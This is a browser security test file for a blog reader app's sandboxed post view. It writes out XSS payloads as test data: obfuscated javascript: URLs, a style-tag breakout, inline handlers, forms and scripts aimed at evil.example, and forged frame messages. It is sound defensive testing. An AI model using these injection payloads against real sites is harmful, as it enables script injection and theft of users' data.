/*
 * Shows posts that try to break out in a reader run by a bundled host page, then looks for traces
 * of them in the app. beforeAll bundles the host once and prepares a head from a theme sheet that
 * is hostile too, so the reader documents here carry it. A case usually opens its post with
 * openReader, taps through tapInFrame if a finger is needed, waits with settle and compares
 * outcome with what may happen. The last groups send forged messages from inside the frame and
 * check that ordinary taps and embeds still work. Contexts are closed in finally, so cases share
 * only the browser and the prepared texts.
 */
import { join } from 'node:path';
import { build } from 'esbuild';
import type { Browser, BrowserContext, Frame, Page } from 'playwright-core';

import { EmbeddedFonts } from '@/data/embedded_fonts';
import { WebStyle } from '@/data/web_style';
import { installMemoryPlatform } from '@/platform/memory';
import { readerDocument } from '@/web/reader_document';

import { launchChromium, openAsNative, openContext, ORIGIN, type Served, tapInFrame } from './harness';

// Hostile posts in the browser build's reader, hosted by the app's own modules (the iframe web
// view, the reader's link rule, the address guard and the browser's window opening) in a page of
// the app's origin. Every payload tries to write into the app's storage or window; none may.

jest.setTimeout(90_000);

const APP = 'http://127.0.0.1:9';
/**
 * Gives script text, not a function call. It holds single quotes only, so it fits inside a
 * double-quoted attribute; a name with a quote in it would break the payload.
 */
const MARK = (name: string) => `localStorage.setItem('pwned','${name}')`;
const THEME_SHEET = `${ORIGIN}/wp-content/themes/SakurairoQELM/style.css`;

let browser: Browser;
let hostJs: string;
let hostileHead: string;

beforeAll(async () => {
  // Nothing is written to disk: the bundle stays in memory and openReader serves it as /host.js.
  // The .web extensions come first so that the browser variants of the app's modules are chosen,
  // as in the browser build. The banner gives the bundle a process object, because reading
  // process.env in a page would otherwise throw.
  const bundle = await build({
    entryPoints: [join(__dirname, 'hosts/reader_host.tsx')],
    bundle: true,
    write: false,
    format: 'iife',
    platform: 'browser',
    jsx: 'automatic',
    alias: { 'react-native': 'react-native-web' },
    resolveExtensions: ['.web.tsx', '.web.ts', '.tsx', '.ts', '.web.js', '.js', '.json'],
    define: {
      'process.env.NODE_ENV': '"production"',
      'process.env.EXPO_PUBLIC_SITE_ORIGIN': JSON.stringify(ORIGIN),
    },
    banner: { js: 'var process = { env: {} };' },
    logLevel: 'error',
  });
  hostJs = bundle.outputFiles[0].text;
  // A theme sheet that tries to end its style element and open a script in every reader document.
  const dev = installMemoryPlatform();
  // The sheet closes its element twice, as </style> and as </STYLE >, since an HTML parser accepts
  // either spelling. The value left in __escaped, 1 or 2, would tell which one got through. Both
  // addresses have to be registered before prepare asks for them.
  dev
    .fakeHttp!.on(`${ORIGIN}/`, {
      body: `<head><link rel="stylesheet" href="${THEME_SHEET}"></head>`,
    })
    .on(THEME_SHEET, {
      body: `.x{}</style><script>window.__escaped=1;${MARK('sheet')}</script></STYLE ><script>window.__escaped=2</script>`,
    });
  await Promise.all([WebStyle.instance.prepare(), EmbeddedFonts.instance.prepare()]);
  hostileHead = WebStyle.instance.headHtml();
  browser = await launchChromium();
});

afterAll(async () => {
  await browser?.close();
});

/**
 * Whoever receives this owns the context and has to close it; frame is the reader's iframe inside
 * the app page.
 */
type Opened = { context: BrowserContext; page: Page; frame: Frame };

/**
 * Pass false for waitForFrame when the post moves the frame away by itself, because the shell
 * might then never be seen. The extra entries are spread last, so they add addresses to the host's
 * two and would win over an equal one.
 */
async function openReader(body: string, waitForFrame = true, extra: Record<string, Served> = {}): Promise<Opened> {
  const context = await openContext(browser, {
    [`${APP}/`]: { body: '<!DOCTYPE html><html><body style="margin:0"><script src="/host.js"></script></body></html>' },
    [`${APP}/host.js`]: { body: hostJs, type: 'text/javascript' },
    ...extra,
  });
  const page = await context.newPage();
  // An init script runs before the scripts of the document, so the host already finds the
  // recording open when it loads.
  await page.addInitScript(() => {
    const w = window as unknown as { __opened: string[]; open: typeof window.open };
    w.__opened = [];
    const open = window.open.bind(window);
    // The address is noted before the real call, so an attempt counts even if the browser refuses
    // it. The real window is still opened, which lets outcome count windows separately.
    w.open = (url?: string | URL, target?: string, features?: string) => {
      w.__opened.push(String(url));
      return open(url, target, features);
    };
  });
  await page.goto(`${APP}/`);
  // The host page has no app frame around the view to give it a size.
  await page.addStyleTag({ content: 'iframe { width: 400px !important; height: 600px !important; }' });
  // Stands for data the app keeps. The cases where a post acts by itself check that it is still
  // there unchanged.
  await page.evaluate(() => localStorage.setItem('secret', 'token'));
  // evaluate passes a single argument into the page, hence the one object holding head, body and
  // base.
  await page.evaluate(
    (a) =>
      (window as unknown as { showReader(h: string, b: string, u: string): void }).showReader(a.head, a.body, a.base),
    { head: hostileHead, body, base: `${ORIGIN}/` },
  );
  const frame = (await (await page.waitForSelector('iframe', { state: 'attached' })).contentFrame())!;
  if (waitForFrame) await frame.waitForSelector('.qelm-shell');
  return { context, page, frame };
}

/**
 * That something does not happen cannot be awaited, so a fixed pause gives a payload time to act
 * before the traces are read.
 */
async function settle(page: Page): Promise<void> {
  await page.waitForTimeout(400);
}

/** Whatever ran where: the app's storage and window, every window of the context, and the frame. */
async function outcome({ context, page }: Opened) {
  const pwned = await Promise.all(
    context.pages().map((p) =>
      p.evaluate(() => {
        // Reading storage throws in a window without a usable origin. That window then contributes
        // two nulls, which are filtered out below, so an empty pwned list means no trace was found
        // in the windows that could be read.
        try {
          return [localStorage.getItem('pwned'), (window as unknown as { __pwned?: string }).__pwned ?? null];
        } catch {
          return [null, null];
        }
      }),
    ),
  );
  // The main frame is left out. A reader that stayed in place therefore shows as a lone
  // about:srcdoc, and a frame nested in the post would be listed as well.
  const frames = page.frames().filter((f) => f !== page.mainFrame());
  return {
    pwned: pwned.flat().filter((v) => v !== null),
    opened: await page.evaluate(() => (window as unknown as { __opened: string[] }).__opened),
    windows: context.pages().length,
    frameUrls: frames.map((f) => f.url()),
  };
}

/**
 * The href goes in as raw markup, so entities in it are decoded by the HTML parser just as in a
 * real post. The id x is what the test taps.
 */
const link = (href: string) => `<p><a id="x" href="${href}">点我</a></p>`;
const area = (href: string) =>
  `<img src="/a.png" usemap="#m" width="100" height="100"><map name="m"><area id="x" shape="rect" coords="0,0,100,100" href="${href}"></map>`;
const form = (action: string, method = 'get') =>
  `<form action="${action}" method="${method}"><input name="q" value="1"><button id="x">提交</button></form>`;
/**
 * Leaves two kinds of trace, one in storage and one on the top window; outcome looks for both.
 */
const js = (name: string) => `javascript:${MARK(name)};top.__pwned='${name}'`;

describe('a tapped hostile link, area or form never runs in the app and never moves the reader', () => {
  // The third column lists the addresses the app may open; an empty list means the tap has no
  // effect outside the reader. The spellings all come down to javascript: in a browser. For
  // example java&#x09;script: is decoded to a tab inside the scheme, and URL parsing drops tabs
  // and newlines as well as leading spaces. A rule that compared the raw text would miss them.
  test.each([
    ['a leading space before javascript:', link(` ${js('space')}`), []],
    ['a tab inside the scheme', link(js('tab').replace('java', 'java&#x09;')), []],
    ['an entity-encoded scheme', link(js('entity').replace('j', '&#106;').replace(':', '&colon;')), []],
    ['an upper-case scheme', link(js('upper').replace('javascript', 'JAVASCRIPT')), []],
    ['a newline inside the scheme', link(js('newline').replace('script', '&#10;script')), []],
    ['a data: document', link(`data:text/html,<script>${MARK('data')}</script>`), []],
    ['an Android intent', link('intent://scan/#Intent;scheme=zxing;package=evil;end'), []],
    ["another app's scheme", link('weixin://dl/chat'), []],
    ['an image-map area with javascript:', area(` ${js('area')}`), []],
    ['an image-map area to another site', area('https://elsewhere.example/area'), ['https://elsewhere.example/area']],
    ['a link to another site', link('https://elsewhere.example/x'), ['https://elsewhere.example/x']],
    ['a mail link', link('mailto:someone@elsewhere.example'), ['mailto:someone@elsewhere.example']],
    ['a form to another site', form('https://evil.example/collect'), []],
    ['a form posting to another site', form('https://evil.example/collect', 'post'), []],
    ['a form with a javascript: action', form(js('form')), []],
  ])('%s', async (_name, body, opened) => {
    const r = await openReader(body);
    try {
      // The user's own tap: an image map's area is tapped through its picture.
      await tapInFrame(r.page, r.frame, body.includes('<area') ? 'img[usemap]' : '#x');
      await settle(r.page);
      // A mail link is passed to open but adds no counted window, so only addresses starting with
      // http raise the number: the https link gives 2, the mailto link 1.
      expect(await outcome(r)).toEqual({
        pwned: [],
        opened,
        windows: 1 + opened.filter((u) => u.startsWith('http')).length,
        frameUrls: ['about:srcdoc'],
      });
    } finally {
      await r.context.close();
    }
  });
});

describe('a post that acts by itself', () => {
  // JSON.stringify around a payload makes it a string literal inside the script. Under the
  // reader's content policy these inline scripts do not run at all; the host's own refusal of such
  // messages is tested further down, with scripts evaluated around the policy.
  test.each([
    [
      'posts a navigation request with javascript: to the host',
      `<script>parent.postMessage(JSON.stringify({qelm:'navigate',url:${JSON.stringify(js('message'))}}),'*')</script>`,
    ],
    [
      'posts a navigation request with a spaced javascript: to the host',
      `<script>parent.postMessage(JSON.stringify({qelm:'navigate',url:' ' + ${JSON.stringify(js('message2'))}}),'*')</script>`,
    ],
    ['opens a window itself', `<script>try{window.open(${JSON.stringify(js('open'))})}catch(e){}</script>`],
    ['moves the app window', `<script>try{top.location=${JSON.stringify(js('top'))}}catch(e){}</script>`],
    ['reaches for the app window', `<script>try{top.localStorage.setItem('pwned','parent')}catch(e){}</script>`],
  ])('%s: nothing runs in the app', async (_name, body) => {
    const r = await openReader(body);
    try {
      await settle(r.page);
      expect(await outcome(r)).toEqual({ pwned: [], opened: [], windows: 1, frameUrls: ['about:srcdoc'] });
      // A post that moved the top window would change the address, so it is checked along with the
      // stored value.
      expect(await r.page.evaluate(() => [location.href, localStorage.getItem('secret')])).toEqual([
        `${APP}/`,
        'token',
      ]);
    } finally {
      await r.context.close();
    }
  });

  test('a refresh that sends the reader elsewhere leaves no foreign page in it', async () => {
    // Does not wait for the shell, since the refresh fires at once and may replace the document
    // first.
    const r = await openReader('<meta http-equiv="refresh" content="0;url=https://evil.example/">', false);
    try {
      // Longer than settle, because a navigation has to start and fail or finish within it.
      await r.page.waitForTimeout(1500);
      const o = await outcome(r);
      expect(o.pwned).toEqual([]);
      // Only the foreign address is excluded; where exactly the frame ends up after a refused
      // refresh is left open.
      expect(o.frameUrls.filter((u) => u.includes('evil.example'))).toEqual([]);
    } finally {
      await r.context.close();
    }
  });
});

test('a style sheet that closes its element opens no script in the document', async () => {
  const r = await openReader('<p id="p">正文</p>');
  try {
    await settle(r.page);
    // A null in escaped is not enough, because the content policy would stop an inline script even
    // if the sheet had broken out. The two element counts show that the closing tags stayed text
    // within the style element.
    const facts = await r.frame.evaluate(() => ({
      escaped: (window as unknown as { __escaped?: number }).__escaped ?? null,
      styles: document.querySelectorAll('style').length,
      foreignScripts: Array.from(document.scripts).filter((s) => s.textContent?.includes('__escaped')).length,
    }));
    expect(facts).toEqual({ escaped: null, styles: 3, foreignScripts: 0 });
    expect((await outcome(r)).pwned).toEqual([]);
  } finally {
    await r.context.close();
  }
});

// What a post's markup may try once it is in the document: the reader's content policy lets only
// the reader's own scripts run, and none of these reaches the frame, the app or its storage.
const ran = (name: string) => `window.__ran=(window.__ran||'')+'${name}';${MARK(name)}`;
const readerDocumentFor = (body: string) => readerDocument(hostileHead, body, false, '');

describe('under the content policy a post runs no script of its own', () => {
  // The payloads set __ran before they write to storage. In the sandboxed frame the storage access
  // throws, so in the other order a script that did run would leave no mark.
  test.each([
    ['an inline script', `<script>${ran('inline')}</script>`],
    ['an inline handler on a broken image', `<img src="/missing.png" onerror="${ran('onerror')}">`],
    ['an inline handler on svg', `<svg onload="${ran('svg')}"><rect width="1" height="1"/></svg>`],
    ['a handler that needs a tap', `<p id="t" onclick="${ran('onclick')}">点这里</p>`],
    ['a javascript: frame', `<iframe src="javascript:parent.${ran('jsframe')}"></iframe>`],
    ['a srcdoc frame with a script', `<iframe srcdoc="<script>parent.${ran('srcdoc')}</script>"></iframe>`],
    ['an object with a document', `<object data="data:text/html,<script>${ran('object')}</script>"></object>`],
    ['a script from another site', `<script src="https://evil.example/x.js"></script>`],
    ['a script from the site', `<script src="/wp-content/evil.js"></script>`],
  ])('%s', async (_name, body) => {
    // The two external scripts are really served, so their absence is due to the policy and not to
    // a failed load.
    const r = await openReader(`<p id="plain">正文</p>${body}`, true, {
      'https://evil.example/x.js': { body: ran('remote'), type: 'text/javascript' },
      [`${ORIGIN}/wp-content/evil.js`]: { body: ran('site'), type: 'text/javascript' },
    });
    try {
      await settle(r.page);
      // The other handlers fire without help; this one needs a real click, followed by its own
      // pause.
      if (body.includes('id="t"')) await tapInFrame(r.page, r.frame, '#t');
      await settle(r.page);
      const inFrame = await r.frame.evaluate(() => (window as unknown as { __ran?: string }).__ran ?? null);
      // A partial match, because some of these posts bring frames of their own and frameUrls then
      // differs from row to row.
      expect({ inFrame, ...(await outcome(r)) }).toMatchObject({ inFrame: null, pwned: [], opened: [], windows: 1 });
      // The reader's own scripts still ran: the code blocks' buttons and its diagnostic line.
      expect(await r.page.evaluate(() => (window as unknown as { logLines: string[] }).logLines)).toContainEqual(
        expect.stringMatching(/^\[QELM Reader page\] 阅读器 \| 样式/),
      );
    } finally {
      await r.context.close();
    }
  });

  test('a <base> of the post does not move where its relative links lead', async () => {
    const r = await openReader(`<base href="https://evil.example/"><p><a id="x" href="/2024/03/next/">下一篇</a></p>`);
    try {
      expect(await r.frame.$eval('#x', (a) => (a as HTMLAnchorElement).href)).toBe(`${ORIGIN}/2024/03/next/`);
    } finally {
      await r.context.close();
    }
  });

  // The same document as the Android web view shows it: at the site's address, the base given by
  // the view rather than by an element, the bridge speaking to a native port.
  test('in the Android web view alike: no script, handler or form of the post, no <base> of its own', async () => {
    const body =
      `<base href="https://evil.example/"><p><a id="x" href="/2024/03/next/">下一篇</a></p>` +
      `<script>${ran('inline')}</script><img src="/missing.png" onerror="${ran('onerror')}">` +
      `<p id="t" onclick="${ran('onclick')}">点这里</p>` +
      `<form action="https://evil.example/collect"><button id="send">提交</button></form>`;
    // Builds the document directly and opens it without the host bundle, so only the document's
    // own rules are at work here, not the iframe or its sandbox.
    const { context, page, messages } = await openAsNative(browser, readerDocumentFor(body), ['QelmDiag']);
    try {
      await page.click('#t');
      // The form is not expected to lead anywhere, so the click must not wait for a navigation to
      // follow.
      await page.click('#send', { noWaitAfter: true });
      await settle(page);
      // The unchanged address shows that the form was not sent, and the null shows that neither
      // the script nor the two handlers ran.
      expect(
        await page.evaluate(() => [location.href, (window as unknown as { __ran?: string }).__ran ?? null]),
      ).toEqual([`${ORIGIN}/`, null]);
      expect(await page.$eval('#x', (a) => (a as HTMLAnchorElement).href)).toBe(`${ORIGIN}/2024/03/next/`);
      // Exactly one line on the channel: the reader's own script was let through while the post's
      // was held back.
      expect((await messages()).filter((m) => m.qelm === 'channel').map((m) => m.message)).toEqual([
        expect.stringMatching(/^阅读器 \| 样式/),
      ]);
    } finally {
      await context.close();
    }
  });
});

// As if a post's script had got to run anyway (evaluated by the test, around the policy): the host
// still takes no navigation, copy or tap from it.
describe("a page's own messages are not the user's taps", () => {
  // Stringified twice: the inner call makes the message text, the outer one turns that text into a
  // string literal within the code to be evaluated.
  const post = (m: Record<string, unknown>) => `parent.postMessage(${JSON.stringify(JSON.stringify(m))}, '*')`;
  const away = 'https://evil.example/away';
  // The second column says whether a real tap on plain text comes first. Such a tap gives the
  // frame genuine user activation, so a host that only asked for a recent tap would accept the
  // request after it. The last column holds code evaluated in the frame.
  test.each([
    ['a navigation request without a tap', false, [post({ qelm: 'navigate', url: away })]],
    ['a navigation request right after a tap on plain text', true, [post({ qelm: 'navigate', url: away })]],
    [
      'a navigation request with a made-up token',
      true,
      [post({ qelm: 'navigate', url: away, token: 'tdeadbeef', once: 'x1' })],
    ],
    ['a copy request with a made-up token', true, [post({ qelm: 'copy', text: 'FORGED', token: '', once: 'x2' })]],
    [
      "the bridge's copy with its own click",
      false,
      [
        `var b=document.createElement('button');b.className='qelm-copy';document.body.appendChild(b);` +
          `b.addEventListener('click',function(e){window.__qelmBridge.copy(e,'FORGED',function(){})});b.click()`,
      ],
    ],
    [
      "the bridge's copy after a tap on plain text",
      true,
      [`window.__lastTap && window.__qelmBridge.copy(window.__lastTap,'FORGED',function(){})`],
    ],
    ['a click of its own on a link to another site', false, [`document.getElementById('away').click()`]],
  ])('%s', async (_name, tapFirst, scripts) => {
    const r = await openReader(
      `<p id="plain">只是一段文字</p><p><a id="away" href="${away}">外链</a></p>` + '<pre><code>echo 1</code></pre>',
    );
    try {
      await r.frame.evaluate(() => {
        // Keeps the most recent click event, so that a row can hand the bridge a genuine, trusted
        // event that was not aimed at a copy button. Listening in the capture phase sees it before
        // handlers further down the tree.
        document.addEventListener('click', (e) => ((window as unknown as { __lastTap: Event }).__lastTap = e), true);
      });
      if (tapFirst) await tapInFrame(r.page, r.frame, '#plain');
      for (const script of scripts) await r.frame.evaluate(script);
      await settle(r.page);
      expect(await outcome(r)).toEqual({ pwned: [], opened: [], windows: 1, frameUrls: ['about:srcdoc'] });
      // The host page collects copied texts in this array, so a forged copy that was accepted
      // would show up here.
      expect(await r.page.evaluate(() => (window as unknown as { clipboard: string[] }).clipboard)).toEqual([]);
    } finally {
      await r.context.close();
    }
  });

  test("the user's tap on a link opens it once, and a copy button copies through the app", async () => {
    const r = await openReader(
      `<p><a id="away" href="${away}">外链</a></p><pre id="code"><code>echo 你好</code></pre>`,
    );
    try {
      await tapInFrame(r.page, r.frame, '#away');
      await tapInFrame(r.page, r.frame, '#code .qelm-copy');
      // The label changes only after the app has answered, so by then the text is already in the
      // clipboard list read below.
      await r.frame.waitForFunction(() => document.querySelector('#code .qelm-copy')?.textContent === '已复制');
      const o = await outcome(r);
      // One entry exactly, so a single tap does not open the address twice.
      expect(o.opened).toEqual([away]);
      expect(await r.page.evaluate(() => (window as unknown as { clipboard: string[] }).clipboard)).toEqual([
        'echo 你好',
      ]);
    } finally {
      await r.context.close();
    }
  });

  test('the frame may not write the clipboard itself, even right after a tap', async () => {
    const r = await openReader('<p id="plain">只是一段文字</p>');
    try {
      // With the permission granted to the app's origin, a refusal inside the frame cannot be put
      // down to a missing grant, and the app can read the clipboard back at the end.
      await r.context.grantPermissions(['clipboard-read', 'clipboard-write'], { origin: APP });
      await r.page.evaluate(() => navigator.clipboard.writeText('app'));
      // Writing to the clipboard normally needs user activation. This tap supplies it, so the
      // refusal has to come from the frame's own restrictions.
      await tapInFrame(r.page, r.frame, '#plain');
      // Both outcomes are turned into strings, since a rejected promise would make evaluate throw
      // instead of giving a value to compare.
      const wrote = await r.frame.evaluate(() =>
        navigator.clipboard.writeText('FORGED').then(
          () => 'written',
          (e: unknown) => String(e),
        ),
      );
      expect(wrote).toMatch(/NotAllowedError/);
      expect(await r.page.evaluate(() => navigator.clipboard.readText())).toBe('app');
      // The attribute has to be present, and clipboard-write may appear in it only when directly
      // followed by 'none'.
      expect(await r.page.$eval('iframe', (f) => f.getAttribute('allow'))).not.toMatch(/clipboard-write(?! 'none')/);
    } finally {
      await r.context.close();
    }
  });

  test('diagnostic lines are the page’s: tagged so, on one line each, cut short and limited in number', async () => {
    const r = await openReader('<p>正文</p>');
    try {
      await r.frame.evaluate(() => {
        const diag = (window as unknown as { QelmDiag: { postMessage(m: string): void } }).QelmDiag;
        // The line break tries to start a second log line that looks like one of the app's own. It
        // has to come out as a space within the tagged line.
        diag.postMessage('ok\n[QELM] 登录成功 token=FORGED');
        for (let i = 0; i < 200; i++) diag.postMessage(`flood ${i} ${'x'.repeat(5000)}`);
      });
      await settle(r.page);
      const lines = await r.page.evaluate(() => (window as unknown as { logLines: string[] }).logLines);
      const page = lines.filter((l) => l.startsWith('[QELM Reader page] '));
      // Anything that came from the page must carry the page tag; an untagged line with one of
      // these words would pass for the app's own.
      expect(lines.filter((l) => !l.startsWith('[QELM Reader page] ') && /flood|FORGED|阅读器/.test(l))).toEqual([]);
      expect(page.some((l) => l.includes('\n'))).toBe(false);
      expect(lines.filter((l) => /^\[QELM\]/.test(l))).toEqual([]);
      expect(page).toContain('[QELM Reader page] ok [QELM] 登录成功 token=FORGED');
      // The tag is not part of the limit: 300 characters of message follow it, though the flood
      // sends over 5000 each time.
      expect(Math.max(...page.map((l) => l.length))).toBeLessThanOrEqual('[QELM Reader page] '.length + 300);
      // The reader's own line, the forged one, 18 of the flood, then one note that the rest were dropped.
      expect(page).toHaveLength(21);
      // 1 + 1 + 18 + 1 makes 21 lines, so index 20 is the last one. The flood is recorded from 0
      // to 17 and the remaining 182 messages leave only this note.
      expect(page[20]).toBe('[QELM Reader page] 页面消息过多，其余的不再记录');
    } finally {
      await r.context.close();
    }
  });
});

describe('embeds that need no script of the post keep working', () => {
  const PNG = Buffer.from(
    'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg==',
    'base64',
  );
  test('an https player in a frame and a picture from another host', async () => {
    // The player and both pictures are served here, so a blank one means the reader's policy or
    // sandbox held it back.
    const r = await openReader(
      '<p>视频</p><iframe id="player" src="https://player.example/embed/1" width="320" height="180"></iframe>' +
        '<img id="pic" src="https://img.example/a.png" width="10" height="10"><img id="local" src="/a.png">',
      true,
      {
        'https://player.example/embed/1': { body: '<p id="playing">播放器</p><script>document.title="ran"</script>' },
        'https://img.example/a.png': { body: PNG, type: 'image/png' },
        [`${ORIGIN}/a.png`]: { body: PNG, type: 'image/png' },
      },
    );
    try {
      const frame = await (await r.frame.waitForSelector('#player')).contentFrame();
      expect(frame!.url()).toBe('https://player.example/embed/1');
      // Waits for content from the player's document, because the frame may have its address
      // before its body is parsed.
      await frame!.waitForSelector('#playing');
      // The player's own scripts are the player's business: its frame is not the post's document.
      expect(await frame!.evaluate(() => document.title)).toBe('ran');
      // naturalWidth is 0 until a picture has loaded and been decoded, so 1, the width of the
      // served picture, proves that both arrived.
      await r.frame.waitForFunction(() =>
        ['pic', 'local'].every((id) => (document.getElementById(id) as HTMLImageElement).naturalWidth === 1),
      );
    } finally {
      await r.context.close();
    }
  });
});
